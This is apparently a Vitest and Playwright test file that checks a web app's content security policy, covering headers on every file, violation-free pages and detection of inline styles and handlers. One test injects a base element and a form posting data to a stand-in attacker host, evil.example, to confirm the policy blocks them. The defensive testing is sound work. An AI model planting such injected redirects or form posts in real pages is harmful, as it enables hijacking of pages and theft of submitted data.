// The app under its content security policy in Chromium: every page runs unchanged, the kit's
// tooltips and panels style themselves without inline markup, and the rig's check really catches
// a violation, also from inside a web container.
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join, relative } from 'node:path';
import { afterAll, describe, expect, test } from 'vitest';
import { DESKTOP, PHONE, useRig } from '../harness/browser.ts';
import { DIST } from '../harness/paths.ts';
import { serveFolders } from '../../src/serve/server.ts';
import { securityHeaders } from '../../src/serve/securityHeaders.ts';
import { contentSecurityPolicy, htmlFiles } from '../../src/build/csp.ts';

const rig = useRig();

const PAGES = htmlFiles(join(DIST, 'websites')).map((file) => relative(DIST, file).split('\\').join('/'));

test('every file comes with the policy, nosniff and no referrer, a missing one too', async () => {
  const files = ['', 'shell.js', 'start.json', 'custom.js', 'velmora_logo_02.png', 'websites/en/css/mek_velmora_menu.css', 'websites/en/Velmora_Menu/index', 'no/such/file'];
  for (const file of files) {
    const response = await fetch(rig.url(file));
    expect([file, response.headers.get('content-security-policy')]).toEqual([file, contentSecurityPolicy()]);
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
    expect(response.headers.get('referrer-policy')).toBe('no-referrer');
  }
});

describe.each([
  ['phone', PHONE],
  ['desktop', DESKTOP],
] as const)('on a %s', (_, device) => {
  test('every page of every language folder settles without a violation', async () => {
    const context = await rig.browser.newContext(device);
    try {
      const page = await context.newPage();
      for (const path of PAGES) {
        await page.goto(rig.url(path), { waitUntil: 'load' });
        // The frame's start-up and the menus' bridge checks run after load.
        await page.waitForTimeout(150);
        expect([path, rig.takeViolations()]).toEqual([path, []]);
      }
    } finally {
      await context.close();
    }
  });
});

test('the shell host and the pages in its web containers run without a violation', async () => {
  const context = await rig.browser.newContext({ ...PHONE, locale: 'fr-FR' });
  try {
    const page = await context.newPage();
    await page.goto(rig.url('/'));
    const top = () => page.frameLocator('.shell-screen:last-child iframe');
    await top().locator('#mek_calc4_wrapper').waitFor();
    await page.getByRole('button', { name: 'Menu' }).tap();
    await top().locator('#image_Calc4_Schwimmbad.selected').waitFor();
    await top().getByText('Mentions légales').tap();
    await top().getByText('Registre du commerce').waitFor();
    expect(rig.takeViolations()).toEqual([]);
  } finally {
    await context.close();
  }
});

test("the kit's tooltip and collapsible panel style themselves through script, not markup", async () => {
  const { context, page } = await rig.open('websites/de/Velmora_Calc2_Raumluft/index', DESKTOP);
  try {
    await page.locator('#mek_preloader.hidden').waitFor({ state: 'attached' });
    await page.locator('#mek_calc2_entryhumrel').fill('150');
    await page.locator('#mek_calc2_entryhumrel').dispatchEvent('change');
    const tooltip = page.locator('.tooltip.mek_calc_tooltip');
    await tooltip.waitFor({ state: 'visible' });
    // Placed by Popper below the field, through the style it sets from script.
    const field = (await page.locator('#mek_calc2_entryhumrel').boundingBox())!;
    await expect.poll(async () => (await tooltip.boundingBox())!.y).toBeGreaterThanOrEqual(field.y + field.height - 1);
    expect(await tooltip.evaluate((el) => el.style.length)).toBeGreaterThan(0);
    await page.locator('[data-bs-target="#collapseOne"]').click();
    await page.locator('#collapseOne.show:not(.collapsing)').waitFor();
    expect(await page.locator('#collapseOne').evaluate((el) => el.getBoundingClientRect().height)).toBeGreaterThan(0);
    expect(rig.takeViolations()).toEqual([]);
  } finally {
    await context.close();
  }
});

test('an inserted base element, plugin or form cannot take a page elsewhere', async () => {
  const { context, page } = await rig.open('websites/en/Velmora_Calc1_hxRechner/index', DESKTOP);
  try {
    const before = await page.evaluate(() => document.baseURI);
    const after = await page.evaluate(() => {
      const base = document.createElement('base');
      base.href = 'https://evil.example/';
      document.head.prepend(base);
      const object = document.createElement('object');
      object.data = 'data:text/html,x';
      document.body.append(object);
      const form = document.createElement('form');
      form.action = 'https://evil.example/collect';
      form.method = 'post';
      form.innerHTML = '<input name="abs1" value="9.0">';
      document.body.append(form);
      form.submit();
      return document.baseURI;
    });
    expect(after).toBe(before);
    // The reports come in any order.
    const seen: string[] = [];
    await expect
      .poll(
        () => {
          seen.push(...rig.takeViolations());
          return ['base-uri', 'object-src', 'form-action'].filter((directive) => !seen.some((v) => v.startsWith(directive)));
        },
        // reports travel from the page to the test; a busy machine is slow to carry them
        { timeout: 15_000 },
      )
      .toEqual([]);
    expect(page.url()).toContain('/Velmora_Calc1_hxRechner/index');
  } finally {
    await context.close();
  }
});

describe('the violation check', () => {
  const fixtures = mkdtempSync(join(tmpdir(), 'velmora-csp-'));
  afterAll(() => rmSync(fixtures, { recursive: true, force: true }));
  writeFileSync(join(fixtures, 'stray.html'), '<!doctype html><title>t</title><link rel="icon" href="data:,"><p style="color: red" onclick="x()">stray</p>');
  writeFileSync(join(fixtures, 'outer.html'), '<!doctype html><title>t</title><link rel="icon" href="data:,"><iframe src="stray.html"></iframe>');

  test.each([
    ['a page', 'stray.html'],
    ['a page in a web container', 'outer.html'],
  ])('catches a stray inline style and handler in %s', async (_, file) => {
    const served = await serveFolders([fixtures], 0, securityHeaders(DIST));
    const context = await rig.browser.newContext(DESKTOP);
    try {
      const page = await context.newPage();
      await page.goto(`${served.origin}/${file}`);
      await expect.poll(() => rig.takeViolations().join('\n')).toMatch(/style-src-attr[\s\S]*script-src-attr|script-src-attr[\s\S]*style-src-attr/);
    } finally {
      await context.close();
      await served.close();
    }
  });
});
